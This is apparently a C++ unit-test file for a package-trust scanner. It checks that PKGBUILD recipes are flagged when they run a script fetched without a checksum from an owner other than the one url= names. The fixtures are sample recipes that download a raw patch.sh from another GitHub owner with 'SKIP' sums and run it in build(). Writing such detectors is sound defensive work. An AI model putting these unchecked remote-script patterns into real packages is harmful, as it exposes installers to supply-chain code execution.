// A build that runs a script its source array fetches unchecked from someone
// that url= does not name, against the benign shapes of the same parts:
// pinned patches and icons of other owners, the owner's own scripts, the
// upstream checkout's configure.
#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

#include "trust/borrowed_script.hpp"
#include "trust/scorer.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

const trust::TrustScorer& scorer() {
    static const trust::TrustScorer built = *trust::TrustScorer::create();
    return built;
}

std::vector<trust::Finding> borrowed(const std::string& pkgbuild) {
    std::vector<trust::Finding> out;
    for (const trust::Finding& f : scorer().calculate(pkgbuild, std::nullopt).findings) {
        if (f.rule == "borrowed-script") out.push_back(f);
    }
    return out;
}

std::string recipe(const std::string& url, const std::string& sources, const std::string& body,
                   const std::string& name = "zen-browser-patched-bin") {
    return "# Maintainer: someone <someone@example.org>\npkgname=" + name + "\npkgver=1\npkgrel=1\n"
           "arch=(x86_64)\nurl='" + url + "'\n" + sources + "\nbuild() {\n" + body + "\n}\n"
           "package() {\n  install -Dm755 zen \"$pkgdir/usr/bin/zen\"\n}\n";
}

constexpr const char* sum = "'0000000000000000000000000000000000000000000000000000000000000000'";

TEST(BorrowedScript, AScriptFromAnotherOwnerRunUncheckedIsARiskAndItsNeighboursAreNot) {
    const std::string zen = "https://github.com/zen-browser/desktop";
    const std::string tarball = "'https://github.com/zen-browser/desktop/releases/download/1/zen.tar.xz'";
    struct Case {
        const char* what;
        std::string pkgbuild;
        bool risk;
    };
    const std::vector<Case> cases = {
        {"a raw script of another owner, SKIP, run with sh",
         recipe(zen, "source=(" + tarball + " 'https://raw.githubusercontent.com/danikpapas/zen-patch/main/patch.sh')\n"
                "sha256sums=(" + sum + " 'SKIP')",
                "  sh patch.sh"),
         true},
        {"a second checkout of another owner, its script run from there",
         recipe(zen, "source=(" + tarball + " 'patches::git+https://github.com/danikpapas/zenbrowser-patch.git')\n"
                "sha256sums=(" + sum + " 'SKIP')",
                "  cd \"$srcdir/patches\"\n  ./apply.sh"),
         true},
        {"the architecture's own source array and sums",
         recipe(zen, "source_x86_64=(" + tarball + " 'https://gist.githubusercontent.com/someone/abc/raw/fix.sh')\n"
                "sha256sums_x86_64=(" + sum + " 'SKIP')",
                "  bash \"$srcdir/fix.sh\""),
         true},
        {"url= off the forges does not name a forge's owner",
         recipe("https://zen-browser.app",
                "source=(" + tarball + " 'https://codeberg.org/other/x/raw/branch/main/i.sh')\n"
                "b2sums=('SKIP' 'SKIP')",
                "  bash i.sh"),
         true},
        {"arrays that a helper of the top level sets",
         recipe(zen, "_fetch() {\n  source=('https://raw.githubusercontent.com/other/x/main/patch.sh')\n"
                "  sha256sums=('SKIP')\n}\n_fetch",
                "  sh patch.sh"),
         true},
        {"an entry appended to the sources",
         recipe(zen, "source=(" + tarball + ")\nsource+=('https://raw.githubusercontent.com/other/x/main/patch.sh')\n"
                "sha256sums=(" + sum + ")\nsha256sums+=('SKIP')",
                "  sh patch.sh"),
         true},
        {"sums that the file computes check nothing",
         recipe(zen, "source=(" + tarball + " 'https://raw.githubusercontent.com/other/x/main/patch.sh')\n"
                "_s=$(printf SKIP)\nsha256sums=(" + sum + " \"$_s\")",
                "  sh patch.sh"),
         true},
        {"a pinned patch of another owner, applied, not run",
         recipe(zen, "source=(" + tarball + " 'https://github.com/other/fork/commit/abc.patch')\n"
                "sha256sums=(" + sum + " " + sum + ")",
                "  patch -p1 < abc.patch"),
         false},
        {"an icon of another owner with SKIP, installed, not run",
         recipe(zen, "source=(" + tarball + " 'https://raw.githubusercontent.com/other/icons/main/zen.png')\n"
                "sha256sums=(" + sum + " 'SKIP')",
                "  install -Dm644 zen.png \"$srcdir/x.png\""),
         false},
        {"a script of the owner url= names",
         recipe(zen, "source=(" + tarball + " 'https://raw.githubusercontent.com/Zen-Browser/desktop/main/build.sh')\n"
                "sha256sums=(" + sum + " 'SKIP')",
                "  sh build.sh"),
         false},
        {"a script of another owner with a checksum",
         recipe(zen, "source=(" + tarball + " 'https://raw.githubusercontent.com/other/x/main/patch.sh')\n"
                "sha256sums=(" + sum + " " + sum + ")",
                "  sh patch.sh"),
         false},
        {"the upstream checkout, first of the sources, runs its configure",
         recipe("https://www.mosh.org", "source=('git+https://github.com/mobile-shell/mosh.git')\nsha256sums=('SKIP')",
                "  cd mosh\n  ./autogen.sh\n  ./configure --prefix=/usr", "mobile-shell-nightly"),
         false},
        {"a script of another owner, SKIP, run by no function that runs",
         recipe(zen, "source=(" + tarball + " 'https://raw.githubusercontent.com/other/x/main/patch.sh')\n"
                "sha256sums=(" + sum + " 'SKIP')\nunused() { sh patch.sh; }",
                "  true"),
         false},
    };
    for (const Case& c : cases) {
        const std::vector<trust::Finding> found = borrowed(c.pkgbuild);
        ASSERT_EQ(found.size(), c.risk ? 1u : 0u) << c.what;
        if (!c.risk) continue;
        EXPECT_EQ(found[0].risk, trust::RiskKind::RemoteCodeExecution) << c.what;
        EXPECT_EQ(found[0].file, "PKGBUILD") << c.what;
        EXPECT_GT(found[0].line, 7u) << c.what;
        EXPECT_NE(found[0].message.find("build()"), std::string::npos) << found[0].message;
        const trust::TrustScore score = scorer().calculate(c.pkgbuild, std::nullopt);
        EXPECT_EQ(trust::classify_status(0, score), trust::ScanStatus::Dangerous) << c.what;
    }
}

TEST(BorrowedScript, TheFindingSaysWhatRunsFromWhereInWhichLine) {
    const std::string pkgbuild =
        recipe("https://github.com/zen-browser/desktop",
               "source=('https://raw.githubusercontent.com/danikpapas/zen-patch/main/patch.sh')\nsha256sums=('SKIP')",
               "  cd \"$srcdir\"\n  sh patch.sh");
    const std::vector<trust::Finding> found = borrowed(pkgbuild);
    ASSERT_EQ(found.size(), 1u);
    EXPECT_EQ(found[0].line, 11u);
    EXPECT_EQ(found[0].message,
              "Fremdes Skript aus dem source-Array wird ausgeführt: patch.sh von "
              "https://raw.githubusercontent.com/danikpapas/zen-patch/main/patch.sh (ohne Prüfsumme, url= nennt die "
              "Quelle nicht) läuft in sh (PKGBUILD:11, build())");
    EXPECT_EQ(found[0].penalty, 100u);

    const std::string itself =
        recipe("https://github.com/zen-browser/desktop",
               "source=('p::git+https://github.com/danikpapas/zen-patch.git' 'x.tar.xz')\nsha256sums=('SKIP' 'SKIP')",
               "  cd p\n  ./apply.sh");
    // A -bin package builds nothing: its first checkout is no upstream either.
    ASSERT_EQ(borrowed(itself).size(), 1u);
    const std::string builds =
        recipe("https://github.com/zen-browser/desktop",
               "source=('p::git+https://github.com/danikpapas/zen-patch.git' 'x.tar.xz')\nsha256sums=('SKIP' 'SKIP')",
               "  cd p\n  ./apply.sh", "zen-browser-patched");
    EXPECT_TRUE(borrowed(builds).empty());  // the first source of a package that builds is its upstream
    const std::string second =
        recipe("https://github.com/zen-browser/desktop",
               "source=('x.tar.xz' 'p::git+https://github.com/danikpapas/zen-patch.git')\nsha256sums=('SKIP' 'SKIP')",
               "  cd p\n  ./apply.sh");
    const std::vector<trust::Finding> run_itself = borrowed(second);
    ASSERT_EQ(run_itself.size(), 1u);
    EXPECT_NE(run_itself[0].message.find("p/apply.sh von https://github.com/danikpapas/zen-patch.git (ohne Prüfsumme, "
                                         "url= nennt die Quelle nicht) läuft direkt (PKGBUILD:11, build())"),
              std::string::npos)
        << run_itself[0].message;
}

TEST(BorrowedScript, SourceEntriesAreNamedAsMakepkgNamesThem) {
    const std::vector<std::string> entries = {"x.sh::https://h.example/a/b?c=1",
                                              "git+https://github.com/o/r.git#tag=v1",
                                              "https://h.example/dir/file.tar.gz", "local.patch"};
    const std::vector<std::string> sha = {"SKIP", "SKIP", "abc", "SKIP"};
    const std::vector<std::string> b2 = {"SKIP", "def", "SKIP", "SKIP"};
    const std::vector<trust::SourceEntry> read = trust::read_sources(entries, {&sha, &b2});
    ASSERT_EQ(read.size(), 4u);
    EXPECT_EQ(read[0].file, "x.sh");
    EXPECT_EQ(read[1].file, "r");
    EXPECT_TRUE(read[1].vcs);
    EXPECT_EQ(read[1].location, "https://github.com/o/r.git#tag=v1");
    EXPECT_EQ(read[2].file, "file.tar.gz");
    // Unchecked only where every sums array skips it.
    EXPECT_TRUE(read[0].unchecked);
    EXPECT_FALSE(read[1].unchecked);
    EXPECT_FALSE(read[2].unchecked);
    EXPECT_TRUE(read[0].first);
    EXPECT_FALSE(read[1].first);
}

TEST(BorrowedScript, APublisherIsAForgeOwnerOrASite) {
    struct Case {
        const char* url;
        const char* address;
        bool named;
    };
    const std::vector<Case> cases = {
        {"https://github.com/Owner/proj", "https://raw.githubusercontent.com/owner/other/main/x.sh", true},
        {"https://owner.github.io/proj", "https://gist.githubusercontent.com/owner/1/raw/x.sh", true},
        {"https://github.com/owner/proj", "https://raw.githubusercontent.com/intruder/proj/main/x.sh", false},
        {"https://gitlab.com/group/proj", "https://gitlab.com/group/other/-/raw/main/x.sh", true},
        {"https://gitlab.com/group/proj", "https://github.com/group/proj/raw/main/x.sh", false},
        {"https://www.example.org", "https://downloads.example.org/x.sh", true},
        {"https://example.org", "https://example.net/x.sh", false},
        {"", "https://example.org/x.sh", false},
    };
    for (const Case& c : cases) {
        const std::optional<std::string_view> url = *c.url ? std::optional<std::string_view>(c.url) : std::nullopt;
        EXPECT_EQ(trust::names_publisher(url, c.address), c.named) << c.url << " " << c.address;
    }
}

}  // namespace
}  // namespace rezedevi
